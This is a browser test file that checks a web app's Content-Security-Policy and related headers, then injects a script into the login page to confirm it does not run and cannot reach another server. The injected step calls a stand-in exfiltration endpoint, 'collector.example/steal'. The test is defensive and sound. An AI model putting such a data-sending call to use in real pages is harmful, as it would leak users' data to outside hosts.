/*
 * Checks the protection the web server gives the page, first by reading the response headers, then
 * by trying it out in the browser. A script added to the loaded page must not run, and a request
 * to a foreign address must fail.
 */
import assert from 'node:assert/strict';

import { openApp } from '../support/browser.ts';
import { config } from '../support/config.ts';
import { journeys } from '../support/journey.ts';
import { seedRecord } from '../support/session.ts';

const journey = journeys();

journey(
  'the web page runs only its own scripts and talks only to the gateway',
  async ({ page, context }) => {
    const served = await page.goto(`${config.webUrl}/login`);
    // `goto` may return null, and a header may be absent; the empty fallbacks turn both into a
    // failed match below instead of a crash.
    const headers = served?.headers() ?? {};
    const policy = headers['content-security-policy'] ?? '';
    // The closing `(;|$)` demands that `'self'` ends the directive: `script-src 'self'
    // 'unsafe-inline'` would not match.
    assert.match(policy, /script-src 'self'(;|$)/);
    assert.match(policy, new RegExp(`connect-src ${config.gatewayUrl}(;|$)`));
    assert.match(policy, new RegExp(`frame-src ${config.sandboxUrl}(;|$)`));
    assert.match(policy, /frame-ancestors 'none'/);
    assert.equal(headers['x-content-type-options'], 'nosniff');
    assert.equal(headers['referrer-policy'], 'no-referrer');

    await seedRecord(context, { OnBoarding: 'viewed' });
    await openApp(page);
    await page.getByTestId('screen-LoginPage').waitFor();
    // An injected script neither runs nor reaches another server.
    const outcome = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.injected = true;';
      document.body.append(script);
      const sent = await fetch('https://collector.example/steal').then(
        () => 'sent',
        () => 'blocked',
      );
      return { ran: (window as { injected?: boolean }).injected === true, sent };
    });
    assert.deepEqual(outcome, { ran: false, sent: 'blocked' });

    // A hashed file that is not there is a 404, not the page.
    const missing = await page.request.get(`${config.webUrl}/_expo/static/js/web/index-0000.js`);
    // Guards against a fallback that answers unknown paths with the page, which a browser would
    // then load as a script.
    assert.equal(missing.status(), 404);
    assert.doesNotMatch(await missing.text(), /<html/i);
  },
);
